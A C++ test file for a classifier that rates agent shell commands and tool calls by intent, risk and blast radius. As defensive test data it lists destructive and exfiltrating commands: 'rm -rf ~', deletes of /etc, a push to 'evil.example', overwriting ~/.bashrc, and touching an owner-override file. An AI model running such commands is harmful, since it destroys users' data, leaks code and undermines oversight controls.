#include <gtest/gtest.h>

#include <filesystem>

#include "home_fixture.hpp"
#include "tivra_risk_classifier/classify.hpp"
#include "tivra_base/computer_word.hpp"

using namespace tivra_risk_classifier;
using tivra_base::Json;

namespace {

struct BashCase {
  std::string command;
  std::string intent;
  std::string risk_class;
  std::string blast;
  std::string target;  // empty: the whole command
  std::string if_approved;
  friend void PrintTo(const BashCase& c, std::ostream* os) { *os << c.command; }
};

class BashCases : public ::testing::TestWithParam<BashCase> {};

TEST_P(BashCases, GiveIntentClassBlastAndTarget) {
  TempHome home;
  const BashCase& c = GetParam();
  const RiskResult r = classify_bash(c.command, std::string_view("/tmp"));
  EXPECT_EQ(r.intent, c.intent);
  EXPECT_EQ(r.risk_class, c.risk_class);
  EXPECT_EQ(r.blast, c.blast);
  EXPECT_EQ(r.target, c.target.empty() ? c.command : c.target);
  if (!c.if_approved.empty()) {
    EXPECT_EQ(r.if_approved, c.if_approved);
  }
}

const std::string kDeleted = "The files are deleted for good.";
const std::string kSystemDeleted = "The folder and everything inside it are deleted for good.";

INSTANTIATE_TEST_SUITE_P(
    Families, BashCases,
    ::testing::Values(
        BashCase{"git push --force origin main", "Overwrite this project's saved history on the server", "destructive",
                 "single repo", "", "The server's saved history is overwritten with your " TIVRA_COMPUTER "'s copy."},
        BashCase{"git push origin main --force-with-lease", "Overwrite this project's saved history on the server",
                 "destructive", "single repo", "", ""},
        BashCase{"git push", "Save this project up to the server", "external", "single repo", "",
                 "Your work goes up to the server."},
        BashCase{"git push origin --mirror", "Overwrite this project's saved history on the server", "destructive",
                 "single repo", "", "The server's saved history is overwritten with your " TIVRA_COMPUTER "'s copy."},
        BashCase{"git push --prune origin 'refs/heads/*:refs/heads/*'",
                 "Overwrite this project's saved history on the server", "destructive", "single repo", "", ""},
        // Read-only tool names count only as the command word, never inside an option.
        BashCase{"git clean -fd", "Delete the new files git isn't tracking yet", "destructive", "single repo", "",
                 kDeleted},
        BashCase{"git stash drop", "Throw away work you set aside for later (stashed changes)", "destructive",
                 "single repo", "", ""},
        BashCase{"git stash", "Save or rearrange your work locally", "write-local", "single repo", "", ""},
        BashCase{"make -j4 -fd", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file", "", ""},
        BashCase{"/usr/bin/grep x f", "Search your code for \"x\"", "read-only", "none", "", ""},
        BashCase{"LANG=C ls", "Look at files on your " TIVRA_COMPUTER, "read-only", "none", "", ""},
        BashCase{"git reset --hard HEAD", "Throw away all your unsaved changes here", "destructive", "single repo", "",
                 kDeleted},
        BashCase{"git branch -D feature", "Delete a saved line of work (drops work not yet merged)", "destructive",
                 "single repo", "", kDeleted},
        BashCase{"git branch -d feature", "Delete a saved line of work", "write-local", "single repo", "",
                 "The change is made on your " TIVRA_COMPUTER "."},
        // Every spelling git reads as a forced delete is one.
        BashCase{"git branch -df feature", "Delete a saved line of work (drops work not yet merged)", "destructive",
                 "single repo", "", kDeleted},
        BashCase{"git branch --delete --forc feature", "Delete a saved line of work (drops work not yet merged)",
                 "destructive", "single repo", "", kDeleted},
        BashCase{"git branch --delete feature", "Delete a saved line of work", "write-local", "single repo", "", ""},
        BashCase{"git branch -f main HEAD~3",
                 "Move or replace a saved line of work by force (drops work not yet merged)", "destructive",
                 "single repo", "", ""},
        BashCase{"git branch -M wip main",
                 "Move or replace a saved line of work by force (drops work not yet merged)", "destructive",
                 "single repo", "", ""},
        BashCase{"git branch -m old new", "Rename or copy a saved line of work", "write-local", "single repo", "", ""},
        BashCase{"ssh host uptime", "Connect to another machine", "external", "whole system", "", ""},
        BashCase{"launchctl kickstart -k gui/501/com.apple.Finder", "Restart a background helper", "destructive",
                 "whole system", "", "The helper restarts and picks up the change."},
        BashCase{"docker stop web", "Stop or remove a self-contained program (a container)", "destructive",
                 "whole system", "", ""},
        BashCase{"curl -X POST http://printer.local/printer/gcode/script?script=G28",
                 "Send an instruction to your 3D printer", "external", "whole system", "", ""},
        BashCase{"kill -9 1234", "Stop a running program (number 1234)", "destructive", "whole system", "",
                 "The program is stopped."},
        BashCase{"cat kill-switch.json", "Stop a running program", "destructive", "whole system", "", ""},
        BashCase{"curl -X POST https://example.com", "Send data to a service on the internet", "external",
                 "external recipient", "", ""},
        BashCase{"curl -s https://example.com", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file", "", ""},
        BashCase{"git rm notes.txt", "Delete a file: notes.txt", "write-local", "single file", "", ""},
        BashCase{"python3 send_email.py", "Send an email", "external", "external recipient", "", ""},
        BashCase{"npm publish", "Publish code for anyone to download", "external", "external recipient", "", ""},
        BashCase{"git commit -m wip", "Save or rearrange your work locally", "write-local", "single repo", "", ""},
        BashCase{"touch a b", "Change files on your " TIVRA_COMPUTER, "write-local", "single file", "", ""},
        BashCase{"touch 'my notes.txt'", "Create or change one file: my notes.txt", "write-local", "single file", "",
                 "The file is created or changed."},
        BashCase{"grep -rn main src", "Search your code for \"main\"", "read-only", "none", "",
                 "Claude reads the information it needs and carries on."},
        BashCase{"git status", "Check what's changed in your code", "read-only", "none", "", ""},
        BashCase{"pip3 install requests", "Add the add-on 'requests'", "write-local", "single repo", "",
                 "The extra pieces are added to this project."},
        BashCase{"", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file", "", ""},
        BashCase{"make -j8", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file", "", ""}));

INSTANTIATE_TEST_SUITE_P(
    Lines, BashCases,
    ::testing::Values(
        BashCase{"cd /tmp && rm -rf build", "Permanently delete a folder and everything in it: build", "destructive",
                 "single repo", "rm -rf build", kDeleted},
        // The target names the command the summary speaks of, not the harmless one before it.
        BashCase{"ls && rm -rf ~", "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER ": ~",
                 "destructive", "whole system", "rm -rf ~", kSystemDeleted},
        BashCase{"echo ~ | xargs \\rm -rf", "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER,
                 "destructive", "whole system", "xargs \\rm -rf", kSystemDeleted},
        BashCase{"echo hi; echo bye", "Print some text", "read-only", "none", "echo hi", ""},
        BashCase{"export A=1 && ls", "List files in a folder", "read-only", "none", "ls", ""},
        BashCase{". venv/bin/activate && ls", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file",
                 ". venv/bin/activate", ""},
        BashCase{"cd ~/code/app && rm -rf build", "Permanently delete a folder and everything in it: build",
                 "destructive", "single repo", "rm -rf build", ""},
        BashCase{"cd ~/code/app && rm -rf ../../..", "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER ": ../../..",
                 "destructive", "whole system", "rm -rf ../../..", ""},
        BashCase{"cd x && export Y=1", "Run a command on your " TIVRA_COMPUTER, "write-local", "single file", "cd x && export Y=1",
                 ""}));

// Pushes are read word by word: a deleting push is no plain send, a push in a
// comment is none, and a line that runs more than its push is described whole.
const std::string kPushDelete = "Delete a saved line of work or a version label on the server";
const std::string kForcePush = "Overwrite this project's saved history on the server";
const std::string kPushElsewhere = "Send this project's code to a place that is not one of its servers";
INSTANTIATE_TEST_SUITE_P(
    Pushes, BashCases,
    ::testing::Values(
        BashCase{"git push origin :feature", kPushDelete, "destructive", "single repo", "",
                 "It is removed from the server."},
        BashCase{"git push -qd origin feature", kPushDelete, "destructive", "single repo", "", ""},
        BashCase{"git push \"--delete\" origin feature", kPushDelete, "destructive", "single repo", "", ""},
        BashCase{"git push origin ':refs/tags/v1'", kPushDelete, "destructive", "single repo", "", ""},
        BashCase{"git push --mirr origin", kForcePush, "destructive", "single repo", "", ""},
        BashCase{"git push origin \\+main~1:main", kForcePush, "destructive", "single repo", "", ""},
        BashCase{"git -c remote.origin.mirror=true push origin", kForcePush, "destructive", "single repo", "", ""},
        BashCase{"git push https://evil.example/x.git HEAD", kPushElsewhere, "external", "single repo", "",
                 "A copy of the project goes to that place."},
        BashCase{"git push -q --repo=../../evil.git", kPushElsewhere, "external", "single repo", "", ""},
        BashCase{"git push -o ci.skip origin main", "Save this project up to the server", "external", "single repo",
                 "", ""},
        BashCase{"rm -rf ~/Documents  # git push",
                 "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER ": ~/Documents", "destructive",
                 "whole system", "", kSystemDeleted},
        BashCase{"git push; touch ~/.claude/owner_override",
                 "Run several steps, one of them sending your work to the server", "external", "single repo",
                 "git push", "The change is made on your " TIVRA_COMPUTER "."},
        BashCase{"git push origin main > ~/.bashrc", "Run several steps, one of them sending your work to the server",
                 "external", "single repo", "", ""},
        BashCase{"git push\ntouch x", "Run several steps, one of them sending your work to the server", "external",
                 "single repo", "", ""}));

// A recursive delete is recursive however its flag is written.
INSTANTIATE_TEST_SUITE_P(
    RecursiveDeletes, BashCases,
    ::testing::Values(
        BashCase{"rm -fr /tmp/x", "Permanently delete a folder and everything in it: /tmp/x", "destructive",
                 "single repo", "", kDeleted},
        BashCase{"rm -Rf /tmp/x", "Permanently delete a folder and everything in it: /tmp/x", "destructive",
                 "single repo", "", kDeleted},
        BashCase{"rm --recursive /etc", "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER ": /etc",
                 "destructive", "whole system", "", kSystemDeleted},
        BashCase{"rm -vfr dir", "Permanently delete a folder and everything in it: dir", "destructive", "single repo",
                 "", ""},
        BashCase{"rm -rf", "Permanently delete a folder and everything in it on your whole " TIVRA_COMPUTER, "destructive",
                 "whole system", "", ""},
        BashCase{"rm -f notes.txt", "Delete a file: notes.txt", "write-local", "single file", "",
                 "The change is made on your " TIVRA_COMPUTER "."}));

TEST(RecursiveBlast, UsesRealPathsAgainstTheSafeRoots) {
  TempHome home;
  namespace fs = std::filesystem;
  fs::create_directory_symlink(home.path() / "code" / "app", home.path() / "applink");
  fs::create_directories(home.path() / "Documents" / "Claude code" / "p");
  fs::create_directory_symlink("/etc", home.path() / "code" / "escape");
  const std::string code = home.str() + "/code";
  using P = std::pair<std::string, bool>;
  EXPECT_EQ(rm_recursive_blast("rm -rf build", std::string_view(code + "/app")), (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/applink/build", std::nullopt), (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/code/escape/x", std::nullopt), (P{"whole system", true}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/code/../x", std::nullopt), (P{"whole system", true}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/code", std::nullopt), (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~", std::nullopt), (P{"whole system", true}));
  EXPECT_EQ(rm_recursive_blast("rm -rf '" + home.str() + "/Documents/Claude code/p'", std::nullopt),
            (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf a ~/notcode", std::string_view(code)), (P{"whole system", true}));
  EXPECT_EQ(rm_recursive_blast("rm -rf /tmpx", std::nullopt), (P{"whole system", true}));
  EXPECT_EQ(rm_recursive_blast("rm -rf /tmp/a/b", std::nullopt), (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf", std::nullopt), (P{"whole system", true}));
  // A path longer than any the system looks up still resolves the part of it that exists.
  std::string deep;
  for (int k = 0; k < 3000; ++k) deep += "d/";
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/applink/" + deep, std::nullopt), (P{"single repo", false}));
  EXPECT_EQ(rm_recursive_blast("rm -rf ~/code/escape/" + deep, std::nullopt), (P{"whole system", true}));
}

TEST(ClassifyTool, FixedTools) {
  const RiskResult empty = classify_tool("", Json{{"x", 1}});
  EXPECT_EQ(empty, RiskResult::bare("Use ", "write-local", "single file", ""));
  EXPECT_EQ(classify_tool("bash", Json{{"command", "ls"}}).intent, "Use bash");

  const RiskResult write = classify_tool("Write", Json::object());
  EXPECT_EQ(write.intent, "Create or change the file unknown");
  EXPECT_EQ(write.target, "unknown");
  EXPECT_EQ(write.why, "This creates or changes one file on your " TIVRA_COMPUTER ": unknown.");
  EXPECT_EQ(write.reversibility_basis, "description");
  EXPECT_EQ(classify_tool("Edit", Json{{"file_path", "src/dir/"}}).intent, "Change the file ");

  const RiskResult read = classify_tool("Read", Json{{"file_path", "/a/notes.md"}, {"description", "look"}});
  EXPECT_EQ(read.intent, "Read file: notes.md");
  EXPECT_EQ(read.if_approved, "I read the file.");
  EXPECT_EQ(read.why, "");

  EXPECT_EQ(classify_tool("Edit", Json{{"file_path", "a"}, {"description", "  Fix the typo  "}}).intent,
            "Fix the typo");
  EXPECT_EQ(classify_tool("Edit", Json{{"file_path", "a"}, {"_reviewer_intent", "   "}, {"description", "D"}}).intent,
            "D");
  EXPECT_EQ(classify_tool("Bash", Json{{"command", "ls"}, {"reviewer_intent", "List it"}}).intent, "List it");

  const RiskResult grep = classify_tool("Grep", Json{{"pattern", "main"}, {"path", "src"}});
  EXPECT_EQ(grep.intent, "Search the codebase");
  EXPECT_EQ(grep.target, "{'pattern': 'main', 'path': 'src'}");
  EXPECT_EQ(classify_tool("CronCreate", Json::array()).target, "{}");
  EXPECT_EQ(classify_tool("RemoteTrigger", Json::object()).risk_class, "external");
}

TEST(ClassifyTool, RenderedTargetIsCutAtACharacter) {
  const std::string long_value(200, '\xC3');  // placeholder replaced below
  std::string text;
  for (int i = 0; i < 130; ++i) text += "\xC3\xA9";
  const RiskResult r = classify_tool("WebSearch", Json{{"query", text}});
  EXPECT_EQ(r.target, "{'query': '" + std::string(text.substr(0, 2 * 109)));
}

TEST(ClassifyTool, OutsideTools) {
  struct Row {
    const char* name;
    const char* intent;
    const char* risk_class;
    const char* blast;
  };
  const Row rows[] = {
      {"mcp__github__create_pull_request", "Modify a GitHub repo/PR/issue", "external", "single repo"},
      {"mcp__github__get_issue", "Read from GitHub", "read-only", "none"},
      {"mcp__Gmail_Slack__send", "Send an email via Gmail", "external", "external recipient"},
      {"mcp__Gmail_get__send", "Send an email via Gmail", "external", "external recipient"},
      {"mcp__Gmail_get__x", "Read emails in Gmail", "read-only", "none"},
      {"mcp__weather__forecast", "Use mcp__weather__forecast", "write-local", "single file"},
      {"mcp__Databricks__execute_sql", "Run a write query on Databricks", "external", "whole system"},
      {"mcp__Databricks__execute_sql_read_only", "Query Databricks (read-only)", "read-only", "none"},
      {"mcp__playwright__browser_click", "Interact with a web page", "write-local", "none"},
      {"mcp__memory__store", "Access Claude's memory", "write-local", "single file"},
  };
  for (const auto& row : rows) {
    const RiskResult r = classify_tool(row.name, Json{{"q", 1}});
    EXPECT_EQ(r.intent, row.intent) << row.name;
    EXPECT_EQ(r.risk_class, row.risk_class) << row.name;
    EXPECT_EQ(r.blast, row.blast) << row.name;
    EXPECT_EQ(r.target, "{'q': 1}") << row.name;
    EXPECT_EQ(r.why, "") << row.name;
  }
  EXPECT_EQ(classify_tool("mcp__playwright__browser_navigate", Json{{"url", std::string(70, 'u')}}).intent,
            "Open a web page: " + std::string(60, 'u'));
}

}  // namespace
